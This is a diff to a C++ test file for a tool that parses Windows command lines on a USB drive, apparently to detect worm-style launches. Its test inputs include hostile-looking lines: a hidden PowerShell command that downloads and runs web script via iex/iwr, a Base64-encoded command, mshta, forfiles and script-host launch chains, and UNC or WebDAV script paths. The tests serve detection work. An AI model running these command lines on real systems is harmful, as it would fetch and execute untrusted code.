@@ -64,7 +64,7 @@ std::vector<LineCase> LineCases() {
     return {
         // cmd
         {"a worm's chain", kCmd, "/c start iTunesHelper.vbe&start Photos&exit", {"cmd"},
-         {"E:\\iTunesHelper.vbe", "E:\\Photos", "E:\\exit"}, true, false},
+         {"E:\\iTunesHelper.vbe", "E:\\Photos"}, true, false},
         {"a switch glued to its command", kCmd, "/c_\\x.exe", {"cmd"}, {"E:\\_\\x.exe"}, false, false},
         {"switches before /c, and /r", kCmd, "/q /d /v:on /r x.vbs", {"cmd"}, {"E:\\x.vbs"}, false, false},
         {"%CD% names the stick", kCmd, "/c \"%CD%\\_\\x.exe\"", {"cmd"}, {"E:\\_\\x.exe"}, false, false},
@@ -74,7 +74,7 @@ std::vector<LineCase> LineCases() {
          {"E:\\x.vbs", "E:\\&", "E:\\y.js"}, false, false},
         {"&& || and | chain", kCmd, "/c a.exe && b.exe || c.exe | d.exe", {"cmd"},
          {"E:\\a.exe", "E:\\b.exe", "E:\\c.exe", "E:\\d.exe"}, true, false},
-        {"an & in quotes chains nothing", kCmd, "/c echo \"a & b\"", {"cmd"}, {"E:\\echo", "E:\\a & b"}, false, false},
+        {"an & in quotes chains nothing", kCmd, "/c echo \"a & b\"", {"cmd"}, {"E:\\a & b"}, false, false},
         {"input read from a file on the stick", kCmd, "/RpWG/c<GMsvPmcI.usb", {"cmd"},
          {"E:\\GMsvPmcI.usb", "E:\\pWG"}, false, false},
         {"redirections to handles name no file", kCmd, "/c x.exe 2>&1 >nul", {"cmd"},
@@ -96,8 +96,13 @@ std::vector<LineCase> LineCases() {
          {"E:\\docs"}, false, false},
         {"-File names the script", kPowerShell, "-ExecutionPolicy Bypass -File _\\run.ps1 -x 1", {"powershell"},
          {"E:\\_\\run.ps1", "E:\\1"}, false, false},
-        {"the command is the rest of the line", kPowerShell, "-w hidden Start-Process '_\\x.exe'", {"powershell"},
-         {"E:\\_\\x.exe"}, false, false},
+        {"the command is the rest of the line, in a window nobody sees", kPowerShell,
+         "-w hidden Start-Process '_\\x.exe'", {"powershell"}, {"E:\\_\\x.exe"}, false, true},
+        {"a window of its own shows", kPowerShell, "-WindowStyle Normal -File x.ps1", {"powershell"},
+         {"E:\\x.ps1"}, false, false},
+        {"-w 1 is a hidden window", kPowerShell, "-w 1 -c Get-Date", {"powershell"}, {}, false, true},
+        {"text fetched from the web and run", kPowerShell, "-c \"iex((iwr 'https://x/a.ps1').Content)\"",
+         {"powershell"}, {"E:\\.Content"}, false, true},
         {"an encoded command is decoded and hides", kPowerShell,
          // "saps .\_\x.exe" in UTF-16LE, Base64
          "-enc cwBhAHAAcwAgAC4AXABfAFwAeAAuAGUAeABlAA==", {"powershell"}, {"E:\\_\\x.exe"}, false, true},
@@ -106,7 +111,7 @@ std::vector<LineCase> LineCases() {
         // The launchers that hand on a command line of their own
         {"forfiles /c", "C:\\Windows\\System32\\forfiles.exe",
          "/p C:\\Windows\\System32 /m notepad.exe /c \"powershell -w hidden -c iex _\\a.ps1\"",
-         {"forfiles", "powershell"}, {"E:\\notepad.exe", "E:\\powershell", "E:\\_\\a.ps1"}, false, false},
+         {"forfiles", "powershell"}, {"E:\\notepad.exe", "E:\\powershell", "E:\\_\\a.ps1"}, false, true},
         {"pcalua -a", "pcalua.exe", "-a E:\\_\\x.exe", {"pcalua"}, {"E:\\pcalua.exe", "E:\\_\\x.exe"}, false, false},
         {"conhost", "conhost.exe", "--headless cmd /c x.bat", {"conhost", "cmd"},
          {"E:\\conhost.exe", "E:\\cmd", "E:\\x.bat"}, false, false},
@@ -127,7 +132,13 @@ std::vector<LineCase> LineCases() {
          {"E:\\regsvr32", "E:\\_\\x.sct", "E:\\scrobj.dll"}, false, false},
         {"mshta's inline script", "mshta",
          "vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"E:\\_\\x.vbs\"\":close\")", {"mshta"},
-         {"E:\\mshta", "E:\\_\\x.vbs"}, false, false},
+         {"E:\\mshta", "E:\\_\\x.vbs"}, false, true},
+        {"a script host's engine switch", "wscript", "/e:VBScript.Encode Manuel.doc", {"wscript"},
+         {"E:\\wscript", "E:\\VBScript.Encode", "E:\\Manuel.doc"}, false, true},
+        {"cmd's own commands start nothing", kCmd, "/c title x & echo y & exit", {"cmd"}, {"E:\\x", "E:\\y"}, true,
+         false},
+        {"and name the files they work on", kCmd, "/c ren x\\*.vbss *.vbs", {"cmd"},
+         {"E:\\x\\*.vbss", "E:\\*.vbs"}, false, false},
         {"a stream names its file and hides", "wscript", "readme.txt:x.vbs", {"wscript"},
          {"E:\\wscript", "E:\\readme.txt"}, false, true},
         {"schemes are no streams", "explorer", "shell:::{20D04FE0-3AEA-1069-A2D8-08002B30309D}", {},
@@ -151,6 +162,68 @@ TEST(CommandLines, ReadAsTheirProgramsReadThem) {
         EXPECT_EQ(reading.paths, c.paths);
         EXPECT_EQ(reading.chained, c.chained);
         EXPECT_EQ(reading.hiding, c.hiding);
+    }
+}
+
+// Where what a line names lies: the drive's files by a place of their own,
+// and what lies off the drive and is not the system's own.
+TEST(CommandLines, SayWhereWhatTheyNameLies) {
+    struct Row {
+        const char* what;
+        std::string program;
+        std::string arguments;
+        std::vector<std::string> placed;
+        bool elsewhere;
+        bool network;
+    };
+    const Row rows[] = {
+        {"a folder in front, gone or not", kCmd, "/c start _ & _\\DeviceManager.exe & exit",
+         {"E:\\_\\DeviceManager.exe"}, false, false},
+        {"from the root, and by the stick's letter", kCmd, "/c start \\x\\y.vbs & E:\\z.exe",
+         {"E:\\x\\y.vbs", "E:\\z.exe"}, false, false},
+        {"%CD% and %~dp0", kCmd, "/c start \"\" \"%CD%\\bin\\app.exe\" & %~dp0run.bat", {"E:\\bin\\app.exe", "E:\\run.bat"},
+         false, false},
+        {"a script by its bare name", kCmd, "/c start utils.py", {"E:\\utils.py"}, false, false},
+        {"a program by its bare name may be the system's", kCmd, "/c start notepad.exe & calc", {}, false, false},
+        {"climbing above the root is no place of the stick's", "wscript", "..\\..\\Windows\\x.vbs", {}, false,
+         false},
+        {"the system's folders and places", "rundll32",
+         "C:\\Windows\\system32\\shell32.dll,Control_RunDLL \"C:\\Program Files\\x\\y.cpl\" res://ieframe.dll/x",
+         {}, false, false},
+        {"a user's folders", kCmd, "/c cd \"%APPDATA%/../LocalLow/x\" && start pythonw.exe", {}, true, false},
+        {"another drive", kCmd, "/k D:\\tools\\env.bat", {}, true, false},
+        {"a web address", kCmd, "/c start https://example.com/", {}, true, false},
+        {"a share", "wscript", "\\\\host\\share\\x.vbs", {}, true, true},
+        {"WebDAV", "mshta", "\\\\host@SSL\\DavWWWRoot\\x.hta", {}, true, true},
+        {"an ordinary program's arguments are its data", "C:\\Program Files\\Vendor\\app.exe",
+         "%20/P%20%22D:\\x%22 http://x/ \\\\host\\s", {}, false, false},
+    };
+    for (const Row& row : rows) {
+        SCOPED_TRACE(row.what);
+        const CommandReading reading = ReadCommand(row.program, row.arguments, {"E:\\", "E:\\"});
+        EXPECT_EQ(reading.placed, row.placed);
+        EXPECT_EQ(reading.elsewhere, row.elsewhere);
+        EXPECT_EQ(reading.network, row.network);
+        EXPECT_FALSE(reading.hiding);
+    }
+}
+
+TEST(CommandLines, PaddingAndNetworkPaths) {
+    const std::string blanks(kPaddingRun, ' ');
+    EXPECT_TRUE(HidesByPadding(blanks));
+    EXPECT_TRUE(HidesByPadding("/c " + std::string(40, '\t') + std::string(30, '\n') + "x.bat"));
+    std::string wide;  // U+3000, the ideographic space
+    for (std::size_t i = 0; i < kPaddingRun; ++i) wide += "\xE3\x80\x80";
+    EXPECT_TRUE(HidesByPadding(wide + "cmd"));
+    EXPECT_FALSE(HidesByPadding(std::string(kPaddingRun - 1, ' ') + "x" + std::string(kPaddingRun - 1, ' ')));
+    EXPECT_FALSE(HidesByPadding("--profile-directory=\"Default\" --app-id=abc"));
+
+    for (const char* path : {"\\\\host\\share\\x", "//host/share", "\\\\?\\UNC\\host\\s", "\\\\h@SSL\\DavWWWRoot\\a",
+                             "file://host/share/x"}) {
+        EXPECT_TRUE(IsNetworkPath(path)) << path;
+    }
+    for (const char* path : {"C:\\x", "\\\\?\\C:\\x", "\\\\.\\STORAGE#Volume#1\\x", "\\x", "file:///C:/x", ""}) {
+        EXPECT_FALSE(IsNetworkPath(path)) << path;
     }
 }
 
